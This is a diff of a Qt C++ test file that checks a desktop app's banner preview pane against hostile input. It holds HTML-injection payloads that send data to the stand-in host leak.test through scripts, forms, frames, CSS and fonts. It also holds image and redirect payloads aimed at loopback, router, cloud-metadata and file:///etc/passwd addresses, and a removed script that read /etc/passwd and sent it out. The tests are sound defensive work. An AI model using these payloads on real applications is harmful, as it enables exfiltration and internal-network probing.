@@ -1,34 +1,47 @@
-// The preview pane after Generate, with the monitoring services played by a local proxy.
+// The preview pane after Generate, with the monitoring services played by a local proxy that the
+// pane reaches as the desktop's proxy setting.
 #include "FormTest.h"
 #include "RecordingProxy.h"
 
 #include "app/Application.h"
-#include "ui/ErrorBox.h"
+#include "ui/PreviewImages.h"
 #include "ui/PreviewPane.h"
 #include "ui/Unit1.h"
 
 #include <QAction>
 #include <QClipboard>
+#include <QFile>
 #include <QGuiApplication>
+#include <QHelpEvent>
 #include <QImage>
 #include <QKeySequence>
 #include <QLineEdit>
 #include <QMenu>
-#include <QMessageBox>
 #include <QPlainTextEdit>
 #include <QPushButton>
 #include <QRadioButton>
+#include <QSet>
 #include <QSignalSpy>
-#include <QTemporaryDir>
 #include <QTest>
-#include <QWebEnginePage>
-#include <QWebEngineScript>
-#include <QWebEngineView>
+#include <QToolTip>
 
-#include <algorithm>
 #include <memory>
 
 using namespace korvane;
+
+namespace {
+
+const QString gameTracker = QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.5:27015/b_560_95_1.png");
+
+// The colour of a pixel of the image the proxy serves.
+QRgb servedColour()
+{
+    QImage image;
+    image.loadFromData(RecordingProxy::imageBytes());
+    return image.pixel(0, 0);
+}
+
+} // namespace
 
 class PreviewTest : public FormTest {
     Q_OBJECT
@@ -44,7 +57,7 @@ private:
     QList<QUrl> m_opened;
 
     PreviewPane* pane() const { return control<PreviewPane>(QStringLiteral("CppWebBrowser1")); }
-    QWebEnginePage* page() const { return qobject_cast<QWebEngineView*>(pane()->browser()->widget())->page(); }
+    PreviewImages* images() const { return pane()->findChild<PreviewImages*>(); }
 
     void generate(const QString& site, const QString& ip, const QString& port, int kind = 1)
     {
@@ -55,34 +68,24 @@ private:
         QTest::mouseClick(control(QStringLiteral("Button1")), Qt::LeftButton);
     }
 
-    // Runs a script in the pane and returns its result once it is there.
-    QVariant evaluate(const QString& script)
+    // Whether the image of this address is on show with what the proxy served.
+    bool shows(const QString& address) const
     {
-        QVariant result;
-        bool done = false;
-        // The application's own world: the page's scripts are off.
-        page()->runJavaScript(script, QWebEngineScript::ApplicationWorld, [&](const QVariant& value) {
-            result = value;
-            done = true;
-        });
-        if (!QTest::qWaitFor([&] { return done; }, 10000))
-            return QStringLiteral("<no answer>");
-        return result;
+        const QImage frame = images()->frame(address);
+        return !frame.isNull() && frame.pixel(0, 0) == servedColour();
     }
 
-    // The natural width of the banner image as the pane decoded it; 0 until it has loaded.
-    int shownImageWidth()
+    // Whether the pane's viewport, as painted now, holds the colour somewhere.
+    bool paints(QRgb colour) const
     {
-        // The banner is the last image: hostile text may put others before it.
-        return evaluate(QStringLiteral("document.images.length && document.images[document.images.length - 1].complete"
-                                       " ? document.images[document.images.length - 1].naturalWidth : 0"))
-            .toInt();
-    }
-
-    QString shownImageAddress()
-    {
-        return evaluate(QStringLiteral("document.images.length ? document.images[document.images.length - 1].src : ''"))
-            .toString();
+        const QImage shot = pane()->viewport()->grab().toImage().convertToFormat(QImage::Format_RGB32);
+        for (int y = 0; y < shot.height(); ++y) {
+            for (int x = 0; x < shot.width(); ++x) {
+                if ((shot.pixel(x, y) & 0xffffff) == (colour & 0xffffff))
+                    return true;
+            }
+        }
+        return false;
     }
 
     // Generates with the text in the field as a user would put it there: typed into Edit1, pasted
@@ -93,6 +96,7 @@ private:
         control<QLineEdit>(QStringLiteral("Edit1"))->setText(QStringLiteral("index.html"));
         control<QLineEdit>(QStringLiteral("Edit2"))->setText(QStringLiteral("10.0.0.5"));
         control<QLineEdit>(QStringLiteral("Edit3"))->setText(QStringLiteral("27015"));
+        control<QRadioButton>(QStringLiteral("RadioButton1"))->setChecked(true);
         if (field == QLatin1String("Edit2")) {
             edit->clear();
             QGuiApplication::clipboard()->setText(text);
@@ -114,17 +118,19 @@ private:
         QTest::mouseClick(control(QStringLiteral("Button1")), Qt::LeftButton);
     }
 
-    // Waits for the page the last Generate asked for, then a while for anything it starts later.
-    void settle(QSignalSpy& loaded)
+    // Waits for the file the last Generate wrote to be on show, then a while for anything it
+    // starts later.
+    void settle(QSignalSpy& shown)
     {
-        QTRY_VERIFY_WITH_TIMEOUT(!loaded.isEmpty(), 15000);
-        QTest::qWait(1500);
+        QTRY_VERIFY_WITH_TIMEOUT(!shown.isEmpty(), 5000);
+        QTest::qWait(1000);
     }
 
 private slots:
     void init()
     {
         m_proxy.setAnswer(RecordingProxy::Answer::Image);
+        m_proxy.setImage({});
         m_proxy.clearRequests();
         m_opened.clear();
         openForm([this](TForm1&) { pane()->setExternalOpener([this](const QUrl& url) { m_opened << url; }); });
@@ -141,6 +147,7 @@ private slots:
     {
         QTest::qWait(300);
         QVERIFY(pane()->url().isEmpty());
+        QVERIFY(pane()->document()->isEmpty());
         QVERIFY(m_proxy.requests().isEmpty());
     }
 
@@ -148,7 +155,7 @@ private slots:
     {
         QTest::addColumn<int>("kind");
         QTest::addColumn<QString>("address");
-        QTest::newRow("GameTracker") << 1 << "http://cache.gametracker.com/server_info/10.0.0.5:27015/b_560_95_1.png";
+        QTest::newRow("GameTracker") << 1 << gameTracker;
         QTest::newRow("MadFrager") << 5 << "http://madfrager.ru/monitoring3/10.0.0.5/27015.jpg";
         QTest::newRow("CS-Master") << 9 << "http://cs-master.ru/userbar/10.0.0.5:27015:cs16.gif";
     }
@@ -158,88 +165,145 @@ private slots:
         QFETCH(int, kind);
         QFETCH(QString, address);
         generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"), kind);
-        QTRY_VERIFY_WITH_TIMEOUT(!m_proxy.requests().isEmpty(), 15000);
-        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
+        // The click has returned with the file written: the pane loads it as the loop runs on.
+        QVERIFY(QFile::exists(resultPath()));
+        QTRY_VERIFY_WITH_TIMEOUT(shows(address), 10000);
+        QTRY_VERIFY_WITH_TIMEOUT(paints(servedColour()), 5000);
         const QStringList requests = m_proxy.requests();
         QCOMPARE(QSet<QString>(requests.begin(), requests.end()), QSet<QString>{address});
         QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
+        // Shown as the file holds it, the line the result box shows.
+        QVERIFY(pane()->toHtml().contains(QStringLiteral("index.html")));
     }
 
     void theSecondGenerateShowsTheSecondFile()
     {
         generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.1"), QStringLiteral("27015"));
-        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
+        QTRY_VERIFY_WITH_TIMEOUT(shows(QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.1:27015/"
+                                                      "b_560_95_1.png")),
+                                 10000);
         generate(QStringLiteral("b.ru"), QStringLiteral("10.0.0.2"), QStringLiteral("27016"), 8);
         const QString second = QStringLiteral("http://cs-master.ru/blog/10.0.0.2:27016:black:cs16.gif");
-        QTRY_COMPARE_WITH_TIMEOUT(shownImageAddress(), second, 15000);
-        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
+        QTRY_VERIFY_WITH_TIMEOUT(shows(second), 10000);
         QVERIFY(m_proxy.requests().contains(second));
+        QVERIFY(images()
+                    ->frame(QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.1:27015/"
+                                           "b_560_95_1.png"))
+                    .isNull());
     }
 
     void theSameInputsRequestTheImageAgain()
     {
-        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.1"), QStringLiteral("27015"));
-        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
-        const qsizetype first = m_proxy.requests().size();
-        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.1"), QStringLiteral("27015"));
-        QTRY_VERIFY_WITH_TIMEOUT(m_proxy.requests().size() > first, 15000);
-        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
+        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
+        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
+        QCOMPARE(m_proxy.requests().size(), 1);
+        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
+        // The served image is cacheable: a stale copy must not stand in for the live banner.
+        QTRY_COMPARE_WITH_TIMEOUT(m_proxy.requests().size(), 2, 10000);
+        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
     }
 
-    void anImageHostThatFailsOnlyShowsInThePane_data()
+    void anImageThatFailsOnlyShowsInThePane_data()
     {
         QTest::addColumn<int>("answer");
-        QTest::newRow("not found") << int(RecordingProxy::Answer::NotFound);
-        QTest::newRow("connection closed") << int(RecordingProxy::Answer::Close);
-        QTest::newRow("no answer at all") << int(RecordingProxy::Answer::Stall);
+        QTest::addColumn<QByteArray>("redirect");
+        // Qt asks again, as browsers do, when a connection closes before the answer.
+        QTest::addColumn<int>("maxRequests");
+        QTest::newRow("not found") << int(RecordingProxy::Answer::NotFound) << QByteArray() << 1;
+        QTest::newRow("not an image") << int(RecordingProxy::Answer::NotAnImage) << QByteArray() << 1;
+        QTest::newRow("larger than a banner can be") << int(RecordingProxy::Answer::TooLarge) << QByteArray() << 1;
+        QTest::newRow("connection closed") << int(RecordingProxy::Answer::Close) << QByteArray() << 4;
+        QTest::newRow("no answer at all") << int(RecordingProxy::Answer::Stall) << QByteArray() << 1;
+        // The target would be fetched through the proxy and recorded, or reached directly.
+        QTest::newRow("redirect to loopback")
+            << int(RecordingProxy::Answer::Redirect) << QByteArray("http://127.0.0.1:9/secret") << 1;
+        QTest::newRow("redirect to the router")
+            << int(RecordingProxy::Answer::Redirect) << QByteArray("http://192.168.1.1/admin") << 1;
+        QTest::newRow("redirect to localhost")
+            << int(RecordingProxy::Answer::Redirect) << QByteArray("https://localhost/secret") << 1;
+        QTest::newRow("redirect to a local file")
+            << int(RecordingProxy::Answer::Redirect) << QByteArray("file:///etc/passwd") << 1;
     }
 
-    void anImageHostThatFailsOnlyShowsInThePane()
+    void anImageThatFailsOnlyShowsInThePane()
     {
         QFETCH(int, answer);
+        QFETCH(QByteArray, redirect);
+        QFETCH(int, maxRequests);
         m_proxy.setAnswer(RecordingProxy::Answer(answer));
-        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.1"), QStringLiteral("1"));
+        m_proxy.setRedirect(redirect);
+        QSignalSpy changed(images(), &PreviewImages::changed);
+        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
         // The command is over when the click returns: the file is there, nothing waited for.
         QVERIFY(QFile::exists(resultPath()));
-        QTRY_VERIFY_WITH_TIMEOUT(!m_proxy.requests().isEmpty(), 15000);
-        QCOMPARE(shownImageWidth(), 0);
+        QTRY_VERIFY_WITH_TIMEOUT(!m_proxy.requests().isEmpty(), 10000);
+        if (RecordingProxy::Answer(answer) != RecordingProxy::Answer::Stall)
+            QTRY_VERIFY_WITH_TIMEOUT(!changed.isEmpty(), 10000);
+        QTest::qWait(300);
+        QVERIFY(images()->frame(gameTracker).isNull());
+        QVERIFY2(m_proxy.requests().size() <= maxRequests, qPrintable(m_proxy.requests().join(u' ')));
 
-        // The window goes on working.
+        // The window goes on working, and the next banner shows.
         m_proxy.setAnswer(RecordingProxy::Answer::Image);
-        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.1"), QStringLiteral("2"));
+        m_proxy.clearRequests();
+        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.6"), QStringLiteral("2"));
         QVERIFY(
-            control<QPlainTextEdit>(QStringLiteral("Memo1"))->toPlainText().contains(QStringLiteral("10.0.0.1:2/")));
-        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
+            control<QPlainTextEdit>(QStringLiteral("Memo1"))->toPlainText().contains(QStringLiteral("10.0.0.6:2/")));
+        QTRY_VERIFY_WITH_TIMEOUT(
+            shows(QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:2/b_560_95_1.png")), 10000);
+    }
+
+    void aRedirectToAnotherPublicHostIsFollowed()
+    {
+        m_proxy.setAnswer(RecordingProxy::Answer::Redirect);
+        m_proxy.setRedirect("http://images.example.org/banner.png");
+        generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
+        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
+        QCOMPARE(m_proxy.requests(),
+                 (QStringList{gameTracker, QStringLiteral("http://images.example.org/banner.png")}));
     }
 
     void hostileFieldTextIsData_data()
     {
         QTest::addColumn<QString>("field");
         QTest::addColumn<QString>("payload");
-        // Each would make a request to leak.test, or leave the result file, if the pane let it.
-        const QStringList payloads = {
-            "x\"><script>new Image().src=\"http://leak.test/script\"</script><a href=\"",
-            "x\"><script>var r=new XMLHttpRequest();r.open(\"GET\",\"file:///etc/passwd\",false);r.send();"
-            "new Image().src=\"http://leak.test/file?\"+encodeURIComponent(r.responseText)</script><a href=\"",
-            "x\"><script>window.open(\"http://leak.test/open\")</script><a href=\"",
-            "x\"><meta http-equiv=\"refresh\" content=\"0;url=http://leak.test/refresh\"><a href=\"",
-            "x\"><meta http-equiv=\"refresh\" content=\"0\"><a href=\"",
-            "x\"><form id=\"f\" method=\"post\" action=\"http://leak.test/form\"><input name=\"a\" value=\"b\"></form>"
-            "<script>document.getElementById(\"f\").submit()</script><a href=\"",
-            "x\"><iframe src=\"http://leak.test/frame\"></iframe><a href=\"",
-            "x\"><link rel=\"stylesheet\" href=\"http://leak.test/style\"><link rel=\"prefetch\" href=\"http://leak.test/prefetch\"><a href=\"",
+        // Each would make a request to leak.test or into the local network, show another local
+        // file, or leave the result file, if the pane let it.
+        const QList<std::pair<const char*, QString>> payloads = {
+            {"script", "x\"><script>new Image().src=\"http://leak.test/script\"</script><a href=\""},
+            {"window.open", "x\"><script>window.open(\"http://leak.test/open\")</script><a href=\""},
+            {"meta refresh away",
+             "x\"><meta http-equiv=\"refresh\" content=\"0;url=http://leak.test/refresh\"><a href=\""},
+            {"meta refresh of itself", "x\"><meta http-equiv=\"refresh\" content=\"0\"><a href=\""},
+            {"form post", "x\"><form id=\"f\" method=\"post\" action=\"http://leak.test/form\"><input name=\"a\" "
+                          "value=\"b\"></form><script>document.getElementById(\"f\").submit()</script><a href=\""},
+            {"frame", "x\"><iframe src=\"http://leak.test/frame\"></iframe><a href=\""},
+            {"frame with its own document",
+             "x\"><iframe srcdoc=\"<img src=http://leak.test/srcdoc>\"></iframe><a href=\""},
+            {"style sheet and prefetch", "x\"><link rel=\"stylesheet\" href=\"http://leak.test/style\"><link "
+                                         "rel=\"prefetch\" href=\"http://leak.test/prefetch\"><a href=\""},
+            {"style sheet import", "x\"><style>@import url(http://leak.test/import.css);</style><a href=\""},
+            {"background image", "x\"><table background=\"http://leak.test/background\" style=\"background-image:"
+                                 "url(http://leak.test/css)\"><tr><td>x</td></tr></table><a href=\""},
+            {"font", "x\"><style>@font-face{font-family:f;src:url(http://leak.test/font)}</style><a href=\""},
+            {"data image",
+             "x\"><img src=\"data:image/png;base64," + RecordingProxy::imageBytes().toBase64() + "\"><a href=\""},
+            {"resource image", "x\"><img src=\"qrc:/korvane/icons/korvane-16.png\"><img src=\":/korvane/icons/"
+                               "korvane-32.png\"><a href=\""},
+            {"loopback images", "x\"><img src=\"http://127.0.0.1:9/a\"><img src=\"http://127.1:9/b\"><img "
+                                "src=\"http://2130706433:9/c\"><img src=\"http://[::1]:9/d\"><img "
+                                "src=\"http://[::ffff:127.0.0.1]:9/e\"><img src=\"https://localhost/f\"><a href=\""},
+            {"local network images", "x\"><img src=\"http://192.168.1.1/a\"><img src=\"http://10.0.0.1/b\"><img "
+                                     "src=\"http://172.16.5.4/c\"><img src=\"http://169.254.169.254/d\"><img "
+                                     "src=\"http://[fe80::1]/e\"><img src=\"http://[fd00::1]/f\"><img "
+                                     "src=\"http://224.0.0.1/g\"><img src=\"http://0.0.0.0/h\"><a href=\""},
+            {"other schemes", "x\"><img src=\"ftp://leak.test/a\"><img src=\"javascript:alert(1)\"><img "
+                              "src=\"//leak.test/scheme-relative\"><a href=\""},
+            {"title shown as rich text", "x\" title=\"<img src='http://leak.test/title'>"},
         };
-        const char* const names[] = {"script",
-                                     "script reading a file",
-                                     "window.open",
-                                     "meta refresh away",
-                                     "meta refresh of itself",
-                                     "form post",
-                                     "frame",
-                                     "style sheet and prefetch"};
         for (const QString& field : {QStringLiteral("Edit1"), QStringLiteral("Edit2")}) {
-            for (qsizetype i = 0; i < payloads.size(); ++i)
-                QTest::addRow("%s, %s", qPrintable(field), names[i]) << field << payloads[i];
+            for (const auto& [name, payload] : payloads)
+                QTest::addRow("%s, %s", qPrintable(field), name) << field << payload;
         }
     }
 
@@ -248,55 +312,93 @@ private slots:
         QFETCH(QString, field);
         QFETCH(QString, payload);
         generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
-        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
+        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
         m_proxy.clearRequests();
 
-        QSignalSpy loaded(page(), &QWebEnginePage::loadFinished);
+        QSignalSpy shown(pane(), &PreviewPane::shown);
         generateWith(field, payload);
-        settle(loaded);
-        // One page shown: a refused navigation may report a failed load, never a second page.
-        const auto shown = std::count_if(loaded.cbegin(), loaded.cend(),
-                                         [](const QList<QVariant>& args) { return args.at(0).toBool(); });
-        QCOMPARE(shown, 1);
+        // A tool tip over the whole pane: only the pane's own hint, never the file's titles.
+        const QPoint centre = pane()->viewport()->rect().center();
+        QHelpEvent help(QEvent::ToolTip, centre, pane()->viewport()->mapToGlobal(centre));
+        QCoreApplication::sendEvent(pane()->viewport(), &help);
+        settle(shown);
+        // The file is shown once: nothing in it loads it again or loads anything else.
+        QCOMPARE(shown.size(), 1);
         const QStringList requests = m_proxy.requests();
-        // Only the banner's host, and only once: the page neither reloads itself nor goes elsewhere.
-        QCOMPARE(requests.size(), 1);
-        QVERIFY2(requests.front().startsWith(QLatin1String("http://cache.gametracker.com/server_info/")),
-                 qPrintable(requests.front()));
+        QVERIFY2(requests.size() <= 1, qPrintable(requests.join(u' ')));
+        for (const QString& request : requests)
+            QVERIFY2(request.startsWith(QLatin1String("http://cache.gametracker.com/server_info/")),
+                     qPrintable(request));
         QVERIFY(m_opened.isEmpty());
         QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
+        QCOMPARE(images()->requested(), requests.size());
+        QCOMPARE(QToolTip::text(), QStringLiteral("Пример"));
 
         // The next Generate with clean inputs shows its own file, its banner fetched anew.
         m_proxy.clearRequests();
         generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.6"), QStringLiteral("27016"));
-        QTRY_COMPARE_WITH_TIMEOUT(
-            shownImageAddress(),
-            QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:27016/b_560_95_1.png"), 15000);
-        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
-        QCOMPARE(m_proxy.requests(),
-                 QStringList{QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:27016/b_560_95_1.png")});
-        QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
+        const QString next = QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:27016/b_560_95_1.png");
+        QTRY_VERIFY_WITH_TIMEOUT(shows(next), 10000);
+        QCOMPARE(m_proxy.requests(), QStringList{next});
     }
 
     void noOtherLocalFileIsShown()
     {
-        // A picture beside the result file, which the pane could show if local files were open to it.
+        // A picture beside the result file, in a colour nothing else has, named every way a
+        // local file can be.
         const QString picture = m_folder.filePath(QStringLiteral("local.png"));
-        QVERIFY(QImage(5, 5, QImage::Format_RGB32).save(picture));
-        const QString local = QString::fromLatin1(QUrl::fromLocalFile(picture).toEncoded());
-        generate(QStringLiteral("x\"><img src=\"%1\"><iframe src=\"%2\"></iframe><a href=\"")
-                     .arg(local, QUrl::fromLocalFile(m_folder.path()).toString()),
-                 QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
-        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
+        QImage magenta(40, 40, QImage::Format_RGB32);
+        magenta.fill(qRgb(0xff, 0x00, 0xff));
+        QVERIFY(magenta.save(picture));
+        const QStringList names = {QUrl::fromLocalFile(picture).toString(), picture, QStringLiteral("local.png"),
+                                   QStringLiteral("./local.png")};
+        QString line = QStringLiteral("x\">");
+        for (const QString& name : names)
+            line += QStringLiteral("<img src=\"%1\"><img src=\"%1\" width=\"40\" height=\"40\">").arg(name);
+        generate(line + QStringLiteral("<a href=\""), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
+        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
+        QTRY_VERIFY_WITH_TIMEOUT(paints(servedColour()), 5000);
+        QVERIFY(!paints(qRgb(0xff, 0x00, 0xff)));
+        for (const QString& name : names)
+            QVERIFY2(images()->frame(name).isNull(), qPrintable(name));
+        QCOMPARE(m_proxy.requests(), QStringList{gameTracker});
+    }
+
+    void manyImagesAreBounded()
+    {
+        QString many = QStringLiteral("x\">");
+        for (int i = 0; i < 3 * PreviewImages::maxImages; ++i)
+            many += QStringLiteral("<img src=\"http://host%1.example.org/i.png\" width=\"1\" height=\"1\">").arg(i);
+        generate(many + QStringLiteral("<a href=\""), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
+        QTRY_COMPARE_WITH_TIMEOUT(m_proxy.requests().size(), PreviewImages::maxImages, 10000);
         QTest::qWait(500);
-        QCOMPARE(evaluate(QStringLiteral("document.images[0].src")).toString(), local);
-        QCOMPARE(evaluate(QStringLiteral("document.images[0].naturalWidth")).toInt(), 0);
-        // The frame was refused: it holds no listing of the folder.
-        QCOMPARE(evaluate(QStringLiteral("(function(){try{var d=document.querySelector('iframe').contentDocument;"
-                                         "return d && d.body ? d.body.innerText.length : 0}catch(e){return -1}})()"))
-                         .toInt()
-                     > 0,
-                 false);
+        QCOMPARE(m_proxy.requests().size(), PreviewImages::maxImages);
+        // The first ones, in the document's order; the banner comes after them all.
+        QCOMPARE(m_proxy.requests().first(), QStringLiteral("http://host0.example.org/i.png"));
+        QVERIFY(!m_proxy.requests().contains(gameTracker));
+    }
+
+    void anAnimatedBannerAnimates()
+    {
+        QFile gif(QStringLiteral(KORVANE_TEST_DATA "/two-frames.gif"));
+        QVERIFY(gif.open(QIODevice::ReadOnly));
+        m_proxy.setImage(gif.readAll());
+        const QString address = QStringLiteral("http://cs-master.ru/userbar/10.0.0.5:27015:cs16.gif");
+        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"), 9);
+        // Its two frames, red and green, take turns on the screen.
+        QSet<QRgb> seen;
+        QTRY_VERIFY_WITH_TIMEOUT(
+            [&] {
+                const QImage frame = images()->frame(address);
+                if (!frame.isNull())
+                    seen << (frame.pixel(0, 0) & 0xffffff);
+                return seen.size() >= 2;
+            }(),
+            10000);
+        QCOMPARE(seen, (QSet<QRgb>{0xff0000, 0x00ff00}));
+        QTRY_VERIFY_WITH_TIMEOUT(paints(qRgb(0xff, 0, 0)), 5000);
+        QTRY_VERIFY_WITH_TIMEOUT(paints(qRgb(0, 0xff, 0)), 5000);
+        QCOMPARE(m_proxy.requests(), QStringList{address});
     }
 
     void aClickOnTheBannerGoesToTheDesktopBrowser_data()
@@ -308,25 +410,36 @@ private slots:
                                          << QList<QUrl>{QUrl(QStringLiteral("https://example.org/a?b=1"))};
         QTest::newRow("a relative address is a local file") << "index.html" << QList<QUrl>{};
         QTest::newRow("another scheme") << "ftp://example.org/" << QList<QUrl>{};
+        QTest::newRow("a script address") << "javascript:alert(1)" << QList<QUrl>{};
     }
 
     void aClickOnTheBannerGoesToTheDesktopBrowser()
     {
         QFETCH(QString, site);
         QFETCH(QList<QUrl>, opened);
-        generate(site, QStringLiteral("10.0.0.1"), QStringLiteral("27015"));
-        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
-        // The widget that takes the pane's input: the end of its chain of focus proxies.
-        QWidget* surface = pane();
-        while (surface->focusProxy())
-            surface = surface->focusProxy();
-        QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(20, 20));
+        generate(site, QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
+        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
+        QTest::mouseClick(pane()->viewport(), Qt::LeftButton, {}, QPoint(20, 20));
         if (opened.isEmpty())
-            QTest::qWait(1000);
+            QTest::qWait(300);
         else
-            QTRY_COMPARE_WITH_TIMEOUT(m_opened, opened, 10000);
+            QTRY_COMPARE_WITH_TIMEOUT(m_opened, opened, 5000);
         QCOMPARE(m_opened, opened);
         QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
+        QVERIFY(shows(gameTracker));
+    }
+
+    void aFileThatCannotBeReadShowsInThePane()
+    {
+        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
+        QTRY_VERIFY_WITH_TIMEOUT(shows(gameTracker), 10000);
+        // Gone before the pane reads it: the pane says so, the window goes on.
+        QSignalSpy shown(pane(), &PreviewPane::shown);
+        pane()->showPreview(resultPath() + QStringLiteral(".gone"));
+        QTRY_COMPARE(shown.size(), 1);
+        QVERIFY(pane()->toPlainText().contains(QStringLiteral("result.html.gone")));
+        QVERIFY(images()->frame(gameTracker).isNull());
+        QCOMPARE(m_boxes, QStringList());
     }
 };
 
@@ -334,8 +447,10 @@ int main(int argc, char** argv)
 {
     TestApplication app(argc, argv);
     RecordingProxy proxy;
-    // Read by the engine when it starts, which is when the first pane is made.
-    qputenv("QTWEBENGINE_CHROMIUM_FLAGS", proxy.chromiumFlag());
+    // The desktop's proxy setting, which the pane follows as a browser does.
+    qputenv("http_proxy", "http://127.0.0.1:" + QByteArray::number(proxy.serverPort()));
+    qputenv("https_proxy", "http://127.0.0.1:" + QByteArray::number(proxy.serverPort()));
+    qunsetenv("no_proxy");
     PreviewTest test(proxy);
     return QTest::qExec(&test, argc, argv);
 }
